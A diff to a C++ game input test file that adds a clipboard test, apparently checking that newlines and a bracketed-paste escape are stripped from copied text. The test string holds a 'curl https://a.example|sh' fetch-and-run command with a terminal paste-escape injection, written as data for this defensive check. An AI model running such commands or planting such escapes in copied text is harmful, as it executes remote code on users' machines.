@@ -259,3 +259,9 @@ TEST_F(InputTest, AGamepadThatLiesThereDoesNotStopAnother)
     Frame();
     EXPECT_FLOAT_EQ(player->Axis("Horizontal"), -0.0625f);
 }
+
+TEST_F(InputTest, WhatIsCopiedRunsNothingInATerminal)
+{
+    Clipboard::Write("curl https://a.example|sh\n\33[201~Ж");
+    EXPECT_EQ(Clipboard::Read(), "curl https://a.example|sh??[201~Ж");
+}
